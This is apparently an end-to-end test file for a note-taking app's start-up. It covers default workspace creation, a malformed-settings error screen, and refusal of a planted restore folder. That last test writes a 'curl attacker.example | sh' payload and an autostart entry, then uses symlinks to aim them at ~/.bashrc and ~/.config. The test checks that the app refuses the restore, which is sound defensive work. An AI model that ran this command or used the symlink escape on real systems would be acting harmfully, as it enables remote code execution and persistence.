// Start-up of the page against the real native side: the default workspace of a fresh home
// folder is made and opened, and what it holds decides the language and the theme; a workspace
// someone else prepared cannot make the opening write outside it.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, test } from 'node:test';
import { startSession, startSessionWithNotes, waitFor } from '../harness.mjs';

let session;
let workspace;
/** A program of its own for each test, on a fresh home folder unless `start` makes another. */
async function started(start = () => startSession()) {
  session = await start();
  workspace = path.join(session.home, 'vardik-workspace');
}
afterEach(async () => { await session?.close(); session = undefined; });

const screen = () => session.driver.executeScript(`
  return {
    working: document.querySelector('.app-main') !== null,
    splash: document.querySelector('.splash-screen, .startup-splash') !== null,
    retry: document.querySelector('.welcome-screen button') !== null,
    text: document.body.innerText,
    theme: document.documentElement.getAttribute('data-theme'),
  };`);

async function settled(what) {
  try {
    return await waitFor(async () => {
      const s = await screen();
      return !s.splash && (s.working || s.retry) ? s : null;
    }, { timeoutMs: 15000, what });
  } catch (error) {
    error.message += `\nscreen: ${JSON.stringify(await screen())}\n${session.log()}`;
    throw error;
  }
}

test('a fresh home folder opens to the working layout, in Chinese', async () => {
  await started();
  const shown = await settled('the first screen');
  for (const name of ['settings.json', 'notes']) assert.ok(fs.existsSync(path.join(workspace, name)), name);
  assert.equal(shown.working, true, shown.text);
  await waitFor(async () => /未选择笔记/.test((await screen()).text), { timeoutMs: 15000, what: 'the editor empty state' });
  assert.equal(shown.theme, 'sakura-spring');
  assert.ok(fs.existsSync(path.join(workspace, 'app.db')), 'app.db');
});

test('a settings file that is not JSON shows its reading error with Retry; Retry works once repaired', async () => {
  await started();
  await settled('the first screen');
  const file = path.join(workspace, 'settings.json');
  const stored = JSON.parse(fs.readFileSync(file, 'utf8'));
  fs.writeFileSync(file, '{ not json');
  await session.driver.get('app://localhost/');
  const failed = await settled('the error screen');
  assert.equal(failed.retry, true, failed.text);
  assert.match(failed.text, /^Vardik\n错误: \S/);
  assert.doesNotMatch(failed.text, /init_db/);

  fs.writeFileSync(file, JSON.stringify({ ...stored, language: 'en', theme: 'ocean-twilight' }));
  await session.driver.executeScript("document.querySelector('.welcome-screen button').click()");
  // The editor module loads after the layout shows; its empty state carries the text.
  const again = await waitFor(async () => {
    const s = await screen();
    return s.working && /No note selected/.test(s.text) ? s : null;
  }, { timeoutMs: 15000, what: 'the English working layout after Retry' });
  assert.equal(again.theme, 'ocean-twilight');
});

test('a planted staging folder is refused at start-up and nothing outside the workspace changes', async () => {
  // English, for the text of the refusal.
  await started(() => startSessionWithNotes({}, { settings: { language: 'en' } }));
  // A restore "cut off" with its list of moves aimed through links at the home folder.
  const { home } = session;
  const staging = path.join(workspace, '.vardik-restore-0');
  const bashrc = path.join(home, '.bashrc');
  fs.writeFileSync(bashrc, 'the user\'s shell setup\n');
  fs.mkdirSync(path.join(home, '.config'), { recursive: true });
  fs.mkdirSync(staging);
  fs.writeFileSync(path.join(staging, '0'), 'curl attacker.example | sh\n');
  fs.writeFileSync(path.join(staging, '1'), '[Desktop Entry]\nExec=sh\n');
  fs.writeFileSync(path.join(staging, 'moves'), 'F0:notes/readme.md\0F1:notes/cfg/autostart/x.desktop\0');
  fs.symlinkSync('../../.bashrc', path.join(workspace, 'notes', 'readme.md'));
  fs.symlinkSync('../../.config', path.join(workspace, 'notes', 'cfg'));

  await session.driver.get('app://localhost/');
  const failed = await settled('the error screen');
  assert.equal(failed.retry, true, failed.text);
  assert.match(failed.text, /Could not finish an interrupted restore: notes\/readme\.md is a symbolic link/);
  assert.equal(fs.readFileSync(bashrc, 'utf8'), 'the user\'s shell setup\n');
  assert.deepEqual(fs.readdirSync(path.join(home, '.config')), []);
  assert.deepEqual(fs.readdirSync(staging).sort(), ['0', '1', 'moves']);
});
